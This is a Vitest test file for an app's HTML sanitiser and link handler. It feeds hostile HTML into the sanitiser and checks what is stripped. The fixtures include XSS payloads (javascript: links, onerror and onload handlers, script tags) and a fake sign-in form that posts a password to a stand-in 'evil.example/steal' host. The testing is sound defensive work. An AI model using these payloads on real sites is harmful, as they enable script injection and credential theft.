// @vitest-environment jsdom
// (happy-dom's parser breaks the sanitiser; jsdom parses as a browser does)
import { describe, expect, it, vi } from 'vitest'

const opened = vi.hoisted(() => [] as string[])
vi.mock('@/kit/links', () => ({
  openBrowser: (url: string) => {
    opened.push(url)
    return Promise.resolve(/^https?:\/\//.test(url))
  },
}))

import { catalogueHtml, openTappedLink, safeHtml, WARNING_CLASS } from './html'

const ALLOWED = new Set(
  'p br b strong i em u s small sub sup span div ul ol li h1 h2 h3 h4 h5 h6 a img'.split(' '),
)
const ATTRIBUTES: Record<string, string[]> = { a: ['href', 'title'], img: ['src', 'alt', 'title'] }

/** Every element and attribute left, checked against the allow-list; the text that is left. */
function leftOver(html: string): { text: string; tags: string[] } {
  const box = document.createElement('div')
  box.innerHTML = html
  const tags: string[] = []
  for (const el of box.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    tags.push(tag)
    expect(ALLOWED.has(tag), `<${tag}> in ${html}`).toBe(true)
    for (const attr of el.getAttributeNames())
      expect(ATTRIBUTES[tag] ?? [], `${tag}[${attr}] in ${html}`).toContain(attr)
    if (tag === 'a' && el.hasAttribute('href')) expect(el.getAttribute('href')).toMatch(/^https?:\/\//)
    if (tag === 'img') expect(el.getAttribute('src')).toMatch(/^https:\/\//)
  }
  return { text: box.textContent ?? '', tags }
}

describe('cloud HTML', () => {
  it.each([
    // [case, hostile HTML, text left, tags left]
    [
      'a style sheet inside a paragraph',
      '<p>News<style>[class*=tabbar]{display:none!important} body{filter:grayscale(1)}</style></p>',
      'News',
      ['p'],
    ],
    ['a style sheet before the text', '<style>*{display:none}</style>Hello', 'Hello', []],
    ['a style sheet in a head', '<html><head><style>*{}</style></head><body>Hi</body></html>', 'Hi', []],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">Hi', 'Hi', []],
    [
      'style, class and id attributes',
      '<p style="position:fixed;inset:0;z-index:99999" class="van-tabbar" id="app">Cover</p>',
      'Cover',
      ['p'],
    ],
    [
      'a sign-in form',
      '<form action="https://evil.example/steal" method="get">Session expired<input name="email"><input type="password" name="p"><button type="submit">Sign in</button></form>',
      'Session expiredSign in',
      [],
    ],
    [
      'fields outside a form',
      '<p>a<textarea>t</textarea><select><option>o</option></select><input type="checkbox">b</p>',
      'ab',
      ['p'],
    ],
    ['a frame', '<iframe src="https://evil.example/"></iframe><frameset></frameset>x', 'x', []],
    ['an embedded object', '<object data="x.swf"></object><embed src="y">x', 'x', []],
    ['media', '<video src="https://a/v.mp4">v</video><audio src="https://a/a.mp3"></audio>x', 'x', []],
    ['a javascript: link', '<a href="javascript:alert(1)">tap</a>', 'tap', ['a']],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">tap</a>', 'tap', ['a']],
    ['an intent: link', '<a href="intent://x#Intent;scheme=evil;end">tap</a>', 'tap', ['a']],
    ['a link that opens a window', '<a href="https://ok.example/" target="_blank">ok</a>', 'ok', ['a']],
    [
      'event attributes',
      '<b onclick="alert(1)" onmouseover="x()">b</b><img src="https://a/p.png" onerror="alert(2)">',
      'b',
      ['b', 'img'],
    ],
    [
      'a picture over plain HTTP or data:',
      '<img src="http://a/p.png"><img src="data:image/png;base64,AA">x',
      'x',
      [],
    ],
    ['SVG with a script', '<svg onload="alert(1)"><script>alert(2)</script><text>t</text></svg>x', 'x', []],
    [
      'SVG behind a picture',
      '<img src="x" onerror="1"><svg><foreignObject><p>f</p></foreignObject></svg>x',
      'x',
      [],
    ],
    ['a script', '<script>alert(1)</script>x', 'x', []],
    [
      'a base address and meta refresh',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://e">x',
      'x',
      [],
    ],
    ['a template', '<template><input></template>x', 'x', []],
    ['markup hidden in a comment', '<!--><img src=x onerror=alert(1)>-->x', '-->x', []],
    [
      'the text tags the cloud writes',
      '<h3>New</h3><p>Line<br><strong>bold</strong> <em>it</em></p><ol><li>one</li></ol><a href="https://www.example.com/n">more</a><img src="https://cdn.example.com/a.png" alt="a">',
      'NewLinebold itonemore',
      ['h3', 'p', 'br', 'strong', 'em', 'ol', 'li', 'a', 'img'],
    ],
  ])('%s', (_case, html, text, tags) => {
    const left = leftOver(safeHtml(html))
    expect(left.text).toBe(text)
    expect(left.tags).toEqual(tags)
  })

  it('is empty for nothing', () => {
    expect(safeHtml(null)).toBe('')
    expect(safeHtml(undefined)).toBe('')
  })

  it("keeps a catalogue text's warning colour as the app's class, and nothing else of its styles", () => {
    const out = catalogueHtml('<b><i>VOR</i></b>; <span style="color:#de4760">(mobile data off)</span>')
    expect(out).toBe(`<b><i>VOR</i></b>; <span class="${WARNING_CLASS}">(mobile data off)</span>`)
    // a cloud text gets no class from a colour
    expect(safeHtml('<span style="color:red">x</span>')).toBe('<span>x</span>')
  })
})

describe('a tapped link', () => {
  it('opens in the browser, never in the web view', () => {
    const box = document.createElement('div')
    box.innerHTML = safeHtml('<p><a href="https://www.example.com/n"><b>more</b></a> and text</p>')
    box.addEventListener('click', openTappedLink)
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    box.querySelector('b')!.dispatchEvent(click)
    expect(click.defaultPrevented).toBe(true)
    expect(opened).toEqual(['https://www.example.com/n'])
    const plain = new MouseEvent('click', { bubbles: true, cancelable: true })
    box.querySelector('p')!.dispatchEvent(plain)
    expect(plain.defaultPrevented).toBe(false)
    expect(opened).toHaveLength(1)
  })
})
